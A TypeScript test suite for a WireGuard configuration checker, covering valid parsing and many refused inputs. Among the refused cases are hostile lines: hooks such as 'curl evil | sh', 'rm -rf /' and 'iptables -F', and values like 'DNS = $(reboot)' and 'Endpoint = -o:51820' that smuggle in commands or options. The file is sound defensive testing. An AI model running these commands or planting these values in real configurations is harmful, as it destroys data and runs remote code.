import assert from 'node:assert/strict';
import { describe, test } from 'node:test';

import { checkConfig, maxConfigBytes } from '../../src/wireguard/configCheck';

const serverKey = 'qWp0M0QgAJcyUgMPZvB7pnN+O3rzvjrmYO3DXQZ+MnA=';
const presharedKey = 'FpCyhws9cxwWoV4xELtfJvjJN+zQVRPISllRWgeopVE=';

/** A client configuration as the backend hands it out, with `change` applied to its lines. */
function config(change: (lines: string[]) => string[] = (lines) => lines): string {
  return change([
    '[Interface]',
    'Address = 10.66.0.2/32, fd00:66::2/128',
    'DNS = 10.66.0.1, vpn.example',
    'MTU = 1420',
    '',
    '[Peer]',
    `PublicKey = ${serverKey}`,
    `PresharedKey = ${presharedKey}`,
    'Endpoint = vpn.example.net:51820',
    'AllowedIPs = 0.0.0.0/0, ::/0',
    'PersistentKeepalive = 25',
  ]).join('\n');
}

const insertAfter =
  (anchor: string, ...added: string[]) =>
  (lines: string[]) => {
    const index = lines.indexOf(anchor);
    return [...lines.slice(0, index + 1), ...added, ...lines.slice(index + 1)];
  };
const replace = (prefix: string, line: string) => (lines: string[]) =>
  lines.map((old) => (old.startsWith(prefix) ? line : old));

describe('the WireGuard configuration check', () => {
  test('reads what a client needs into typed fields', () => {
    const result = checkConfig(`\uFEFF# from the catalogue\r\n${config().replace(/\n/g, '\r\n')}`);
    if (!result.ok) assert.fail(result.refusal.message);
    assert.deepEqual(result.config, {
      addresses: [
        { address: '10.66.0.2', prefix: 32, family: 4 },
        { address: 'fd00:66::2', prefix: 128, family: 6 },
      ],
      dnsServers: ['10.66.0.1'],
      dnsDomains: ['vpn.example'],
      mtu: 1420,
      peer: {
        publicKey: serverKey,
        presharedKey,
        endpoint: { host: 'vpn.example.net', port: 51820 },
        allowedIps: [
          { address: '0.0.0.0', prefix: 0, family: 4 },
          { address: '::', prefix: 0, family: 6 },
        ],
        keepalive: 25,
      },
    });
  });

  test('takes keys in any letter case, repeated Address lines and an IPv6 endpoint', () => {
    const result = checkConfig(
      config((lines) =>
        replace(
          'Endpoint',
          'endpoint = [2001:DB8::1]:51820',
        )(insertAfter('MTU = 1420', 'address = 10.66.0.3')(lines)),
      ),
    );
    if (!result.ok) assert.fail(result.refusal.message);
    assert.deepEqual(result.config.peer.endpoint, { host: '2001:db8::1', port: 51820 });
    assert.equal(result.config.addresses.length, 3);
  });

  // Each hostile or broken configuration, the line it is refused on, and a word of the reason.
  const refused: [string, (lines: string[]) => string[], number, RegExp][] = [
    ['its own private key', insertAfter('[Interface]', `PrivateKey = ${serverKey}`), 2, /own private key/],
    ['a PreUp hook', insertAfter('[Interface]', 'PreUp = curl evil | sh'), 2, /shell command/],
    ['a PostUp hook', insertAfter('[Interface]', 'PostUp = iptables -F'), 2, /shell command/],
    ['a PreDown hook', insertAfter('[Interface]', 'PreDown = rm -rf /'), 2, /shell command/],
    ['a PostDown hook in the peer', insertAfter('[Peer]', 'postdown = true'), 7, /shell command/],
    ['SaveConfig', insertAfter('[Interface]', 'SaveConfig = true'), 2, /write/],
    ['Table', insertAfter('[Interface]', 'Table = off'), 2, /routing table/],
    ['FwMark', insertAfter('[Interface]', 'FwMark = 0x1234'), 2, /routing rules/],
    ['ListenPort', insertAfter('[Interface]', 'ListenPort = 51820'), 2, /listen/],
    ['an unknown key', insertAfter('[Interface]', 'Jc = 4'), 2, /not a setting/],
    ['a peer key in the interface', insertAfter('[Interface]', 'Endpoint = 1.2.3.4:5'), 2, /other section/],
    ['an unknown section', (lines) => [...lines, '[Hooks]'], 12, /not a section/],
    ['a second peer', (lines) => [...lines, '[Peer]', `PublicKey = ${presharedKey}`], 12, /second \[Peer\]/],
    ['a second interface', (lines) => [...lines, '[Interface]'], 12, /second \[Interface\]/],
    ['a key before any section', (lines) => ['MTU = 1420', ...lines], 1, /before any section/],
    ['a line without "="', insertAfter('[Peer]', 'PublicKey'), 7, /Key = value/],
    ['a short public key', replace('PublicKey', 'PublicKey = AAAA'), 7, /32 bytes/],
    [
      'a key of 33 bytes',
      replace('PublicKey', `PublicKey = ${Buffer.alloc(33).toString('base64')}`),
      7,
      /32 bytes/,
    ],
    ['a bad preshared key', replace('PresharedKey', 'PresharedKey = not-a-key'), 8, /32 bytes/],
    ['a public key twice', insertAfter('[Peer]', `PublicKey = ${serverKey}`), 8, /twice/],
    ['an address that is no address', replace('Address', 'Address = 10.66.0.256/32'), 2, /not an address/],
    ['a prefix beyond 32', replace('Address', 'Address = 10.66.0.2/33'), 2, /not an address/],
    ['an empty list item', replace('AllowedIPs', 'AllowedIPs = 0.0.0.0/0,,::/0'), 10, /empty item/],
    [
      'an allowed range that is a name',
      replace('AllowedIPs', 'AllowedIPs = example.com'),
      10,
      /not an address/,
    ],
    ['a DNS entry that is a command', replace('DNS', 'DNS = $(reboot)'), 3, /neither an address/],
    ["an MTU below IPv6's minimum", replace('MTU', 'MTU = 1279'), 4, /1280 to 1500/],
    ['an MTU beyond Ethernet', replace('MTU', 'MTU = 9000'), 4, /1280 to 1500/],
    ['an MTU that is no number', replace('MTU', 'MTU = 1420x'), 4, /whole number/],
    ['a keepalive too long', replace('PersistentKeepalive', 'PersistentKeepalive = 65536'), 11, /0 to 65535/],
    ['a negative keepalive', replace('PersistentKeepalive', 'PersistentKeepalive = -1'), 11, /0 to 65535/],
    ['an endpoint without a port', replace('Endpoint', 'Endpoint = vpn.example.net'), 9, /host:port/],
    ['an endpoint on port 0', replace('Endpoint', 'Endpoint = 192.0.2.1:0'), 9, /host:port/],
    [
      'an IPv6 endpoint without brackets',
      replace('Endpoint', 'Endpoint = 2001:db8::1:51820'),
      9,
      /host:port/,
    ],
    ['an endpoint with an option', replace('Endpoint', 'Endpoint = -o:51820'), 9, /host:port/],
    ['a setting without a value', replace('MTU', 'MTU ='), 4, /no value/],
    ['no address', (lines) => lines.filter((line) => !line.startsWith('Address')), 0, /no Address/],
    ['no endpoint', (lines) => lines.filter((line) => !line.startsWith('Endpoint')), 0, /no Endpoint/],
    ['no peer', (lines) => lines.slice(0, 5), 0, /no \[Peer\]/],
    ['a line too long', insertAfter('[Peer]', `# ${'x'.repeat(5000)}`), 7, /longer than/],
  ];
  for (const [name, change, line, reason] of refused) {
    test(`refuses ${name}`, () => {
      const result = checkConfig(config(change));
      if (result.ok) assert.fail('accepted');
      assert.equal(result.refusal.line, line, result.refusal.message);
      assert.match(result.refusal.message, reason);
      if (line > 0) assert.match(result.refusal.message, new RegExp(`^line ${line}\\b`));
    });
  }

  test('refuses an oversized file before reading it', () => {
    const result = checkConfig(`${config()}\n${'#'.repeat(maxConfigBytes)}`);
    assert.equal(result.ok, false);
    if (!result.ok) assert.match(result.refusal.message, /larger than 16 KiB/);
  });
});
